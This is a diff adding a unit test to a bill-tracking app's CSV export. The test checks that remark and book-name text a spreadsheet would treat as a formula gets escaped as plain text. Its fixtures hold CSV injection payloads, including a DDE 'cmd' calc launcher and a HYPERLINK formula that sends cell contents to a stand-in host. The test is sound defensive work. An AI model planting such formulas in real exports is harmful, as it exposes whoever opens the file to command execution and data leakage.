@@ -7,6 +7,7 @@ import { BillBookBean } from '../src/beans/BillBookBean';
 import { dbInstance } from '../src/beans/database';
 import { SCHEMA } from '../src/beans/schema';
 import { buildBillCsv, CSV_HEADER, keptBackup, restoreBackup } from '../src/common/backupService';
+import { unescapeCsvText } from '../src/common/csvText';
 import { BillController } from '../src/controllers/BillController';
 import { filesOf, type SqliteConnection } from '../src/platform/sqlite/types';
 import { Get } from '../src/controllers/controllerRegistry';
@@ -144,5 +145,39 @@ describe('exporting the bills as CSV', () => {
       ['旅行, 2026', '2026-03-02 08:05', '支出', '日常餐饮', '中餐', '35.50', tricky],
       ['默认账本', '2026-03-03 23:59', '支出', '日常餐饮', '', '0.10', ''],
     ]);
+  });
+
+  it('writes text a spreadsheet would run as a formula as plain text, which reads back as typed; amounts stay numbers', async () => {
+    const hostile = [
+      '=HYPERLINK("http://example.invalid/?q="&A1, "点我")',
+      "=cmd|' /C calc'!A0",
+      '+1+1',
+      '-2-3',
+      '@SUM(A1:A9)',
+      '\t=1+1',
+      '\r=1+1',
+      '=1+1\n第二行',
+      "'=1+1",
+      "'已加引号",
+    ];
+    const plain = ['早饭', ' =有空格在前', '1+1=2', 'a@b.com', ''];
+    const book = await dbInstance.bookDao.insertBook(new BillBookBean({ name: '=1+2', icon: 'book2', createTime: at(2026, 1, 1) }));
+    const remarks = [...hostile, ...plain];
+    for (const [i, remark] of remarks.entries()) {
+      await dbInstance.billDao.insertRecord(bill({ bid: i === 0 ? book : 1, amount: -(i + 1.5), billTime: at(2026, 3, 1, 8, i), remark }));
+    }
+
+    const parsed = Papa.parse<string[]>((await buildBillCsv()).slice(1), { skipEmptyLines: true });
+    expect(parsed.errors).toEqual([]);
+    const rows = parsed.data.slice(1);
+    expect(rows).toHaveLength(remarks.length);
+    // no raw cell starts the way a formula does
+    for (const cell of rows.flat()) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
+    expect(rows.map((r) => unescapeCsvText(r[6]))).toEqual(remarks);
+    expect(rows.map((r) => r[6].startsWith("'"))).toEqual(remarks.map((r) => hostile.includes(r)));
+    expect(unescapeCsvText(rows[0][0])).toBe('=1+2');
+    // the amount column is a plain number for every expense
+    expect(rows.map((r) => r[5])).toEqual(remarks.map((_, i) => (i + 1.5).toFixed(2)));
+    for (const r of rows) expect(Number.isFinite(Number(r[5]))).toBe(true);
   });
 });
